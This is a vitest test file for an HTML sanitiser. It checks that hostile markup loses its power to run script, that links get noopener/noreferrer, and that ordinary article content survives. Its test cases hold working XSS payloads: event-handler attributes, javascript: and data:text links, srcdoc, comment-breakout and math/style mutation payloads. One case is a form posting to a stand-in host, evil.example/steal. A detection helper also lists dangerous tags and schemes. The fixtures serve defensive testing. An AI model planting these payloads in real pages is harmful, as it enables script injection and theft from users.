/*
 * Runs hostile and ordinary HTML through sanitizeHtml and inspects the elements a browser-like
 * parser builds from the result, not the returned text. The parsed helper does the sanitising and
 * parsing, and dangers lists what could still run script or leave the content. The nodeName getter
 * has to be patched before the first sanitise, because the purifier is created then and reused by
 * the later tests.
 */
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize'

// The sanitiser reads nodeName through Node's own getter, as browsers allow; happy-dom answers it
// only on the subclasses. Until the first sanitise, Node's getter is made to ask the subclass.
const subclassNodeName = function (this: Node): string {
  // The walk stops before Node.prototype, whose getter is this very function once installed;
  // asking it again would recurse without end.
  for (let proto = Object.getPrototypeOf(this); proto && proto !== Node.prototype; proto = Object.getPrototypeOf(proto)) {
    const getter = Object.getOwnPropertyDescriptor(proto, 'nodeName')?.get
    if (getter) return getter.call(this) as string
  }
  return ''
}
Object.defineProperty(Node.prototype, 'nodeName', { configurable: true, get: subclassNodeName })

/**
 * Parsing the output again matters because some markup changes meaning when parsed, such as a
 * comment that closes early. The box is never attached to the document.
 */
function parsed(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

/** Anything in the result that could run script or leave the content. */
function dangers(box: HTMLElement): string[] {
  const found: string[] = []
  for (const el of box.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    if (['script', 'iframe', 'object', 'embed', 'style', 'form', 'base', 'meta', 'link'].includes(tag)) found.push(tag)
    for (const attr of el.attributes) {
      // Reported with its element, so a surviving error handler on a picture reads img[onerror] in
      // the failure message.
      if (attr.name.startsWith('on')) found.push(`${tag}[${attr.name}]`)
      // Leading spaces and letter case are ignored, so " JaVaScRiPt:" is caught as well. Of the
      // data: addresses only data:text counts, which leaves data: pictures unreported.
      if (['href', 'src', 'xlink:href', 'action', 'formaction', 'srcdoc'].includes(attr.name) && /^\s*(javascript|data:text|vbscript)/i.test(attr.value))
        found.push(`${tag}[${attr.name}=${attr.value}]`)
      // An srcdoc holds a whole document, so it is reported whatever its value.
      if (attr.name === 'srcdoc') found.push(`${tag}[srcdoc]`)
    }
  }
  return found
}

describe('sanitizeHtml', () => {
  it.each([
    ['a script element', '<p>hi</p><script>alert(1)</script>'],
    ['an error handler on a picture', '<img src="x" onerror="alert(1)">'],
    ['a javascript: link', '<a href="javascript:alert(1)">tap</a>'],
    ['a javascript: link hidden by case and spaces', '<a href=" JaVaScRiPt:alert(1)">tap</a>'],
    ['an svg with onload', '<svg onload="alert(1)"><circle r="4"/></svg>'],
    ['an iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>'],
    ['a body with onload', '<body onload="alert(1)"><p>x</p></body>'],
    ['a style element', '<style>body{display:none}</style><p>x</p>'],
    ['a form posting away', '<form action="https://evil.example/steal"><input name="p"><button>go</button></form>'],
    ['an object', '<object data="javascript:alert(1)"></object>'],
    ['markup that closes a comment', '<!--<img src="--><img src=x onerror=alert(1)//">'],
    ['an svg link with xlink:href', '<svg><a xlink:href="javascript:alert(1)"><text y="10">x</text></a></svg>'],
    ['a details element with ontoggle', '<details open ontoggle="alert(1)"><summary>x</summary></details>'],
    ['a math element hiding a script', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ])('removes the danger of %s', (_name, html) => {
    // The list is empty whether the sanitiser dropped the whole element or just the attribute;
    // these cases accept both.
    expect(dangers(parsed(html))).toEqual([])
  })

  // The three links start with no target, with the wanted target, and with a target and rel of
  // their own. The hook must overwrite the last pair rather than add to it.
  it.each([
    ['a plain link', '<a href="https://example.com/a">a</a>'],
    ['a link that asked for a new window', '<a href="https://example.com/a" target="_blank">a</a>'],
    ['a link that named its own window and opener', '<a href="https://example.com/a" target="main" rel="opener">a</a>'],
  ])('makes %s open apart from the app without the opener or the referrer', (_name, html) => {
    const link = parsed(html).querySelector('a')!
    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
    expect(link.getAttribute('target')).toBe('_blank')
  })

  it('keeps the content of an article', () => {
    const box = parsed('<h3 style="color:#f60">标题</h3><p>正文<strong>加粗</strong></p><img src="https://example.com/a.png" alt="图">')
    expect(box.querySelector('h3')?.textContent).toBe('标题')
    // Inline style attributes survive, although style elements are forbidden.
    expect(box.querySelector('h3')?.getAttribute('style')).toContain('color')
    expect(box.querySelector('strong')?.textContent).toBe('加粗')
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://example.com/a.png')
  })

  it('gives nothing for nothing', () => {
    expect(sanitizeHtml('')).toBe('')
  })
})
